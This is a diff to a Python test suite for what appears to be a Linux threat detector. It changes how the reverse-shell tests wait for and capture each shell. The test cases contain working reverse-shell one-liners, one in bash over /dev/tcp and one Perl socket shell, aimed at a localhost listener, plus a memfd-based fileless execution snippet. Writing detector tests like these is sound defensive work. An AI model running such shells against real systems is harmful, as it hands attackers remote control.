@@ -14,6 +14,7 @@ test's own memory holds no copy of them."""
 
 import json
 import os
+import select
 import shutil
 import signal
 import socket
@@ -49,6 +50,11 @@ MEMFD_EXEC = ("import os, sys\n"
               "fd = os.memfd_create('payload', 0)\n"
               "os.write(fd, open(sys.argv[1], 'rb').read())\n"
               "os.execv('/proc/self/fd/%d' % fd, ['payload', '600'])\n")
+
+
+# A shell is waited for this long to connect, and again to answer: a bound
+# for a hung case only (the case's own CTest limit is 300 s).
+SHELL_WAIT_S = harness.DEADLINE_S * 2
 
 
 def kill_quietly(pid):
@@ -89,12 +95,53 @@ class LinuxThreats(unittest.TestCase):
         self.assertEqual(status, 1, text)
         self.assertIn(rule, ids, text)
 
+    def shell_connection(self, listener, p, name):
+        """The connection the shell p makes to the listener, once the shell
+        answers on it. Each wait is for that event (or p's end, which fails
+        the case at once with what p said) under a deadline that only ends a
+        hung case, however long a busy machine takes to start the shell."""
+        conn = None
+
+        def accepted():
+            nonlocal conn
+            if select.select([listener], [], [], 0)[0]:
+                conn, _ = listener.accept()
+            return conn is not None or p.poll() is not None
+
+        harness.wait_until(accepted, timeout=SHELL_WAIT_S)
+        self.assertIsNotNone(conn, "%s never connected (exit status %s): %s"
+                             % (name, p.poll(), self.children_stderr(p)))
+        self.addCleanup(conn.close)
+        # The shell is up once it prompts or answers on the connection.
+        conn.sendall(b"echo up\n")
+        got = b""
+
+        def answered():
+            nonlocal got
+            if select.select([conn], [], [], 0)[0]:
+                chunk = conn.recv(4096)
+                if not chunk:
+                    return True
+                got += chunk
+            return b"up" in got or p.poll() is not None
+
+        harness.wait_until(answered, timeout=SHELL_WAIT_S)
+        self.assertIn(b"up", got, "%s never answered (exit status %s): %s"
+                      % (name, p.poll(), self.children_stderr(p)))
+        return conn
+
+    def children_stderr(self, p):
+        try:
+            with open(self.stderr_of[p.pid], errors="replace") as f:
+                return f.read()
+        except (KeyError, OSError):
+            return ""
+
     def test_reverse_shells_connected_to_a_listener(self):
         listener = socket.socket()
         self.addCleanup(listener.close)
         listener.bind(("127.0.0.1", 0))
         listener.listen(8)
-        listener.settimeout(harness.DEADLINE_S)
         port = listener.getsockname()[1]
         cases = [
             ("bash", ["bash", "-c", "bash -i >& /dev/tcp/127.0.0.1/%d 0>&1; exit 0" % port],
@@ -112,20 +159,17 @@ class LinuxThreats(unittest.TestCase):
                                    "open(STDIN,\">&S\");open(STDOUT,\">&S\");open(STDERR,\">&S\");"
                                    "system(\"/bin/sh -i\");};" % port],
                           "KVO-REVSHELL-PERL-0001"))
+        self.stderr_of = {}
         for name, cmd, rule in cases:
             with self.subTest(shell=name):
-                p = self.children.start(cmd, ready=False)
-                conn, _ = listener.accept()
-                self.addCleanup(conn.close)
-                # The shell is up once it prompts or answers on the connection.
-                conn.sendall(b"echo up\n")
-                conn.settimeout(harness.DEADLINE_S)
-                got = b""
-                while b"up" not in got:
-                    chunk = conn.recv(4096)
-                    if not chunk:
-                        break
-                    got += chunk
+                # Its own stderr file, read when it fails before answering.
+                err_path = os.path.join(self.work, "%s.stderr" % name)
+                with open(err_path, "wb") as err:
+                    p = subprocess.Popen(cmd, stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL,
+                                         stderr=err)
+                self.children.append(p)
+                self.stderr_of[p.pid] = err_path
+                self.shell_connection(listener, p, name)
                 self.assert_found(p.pid, rule)
 
     def test_shellcode_in_an_executable_anonymous_mapping(self):
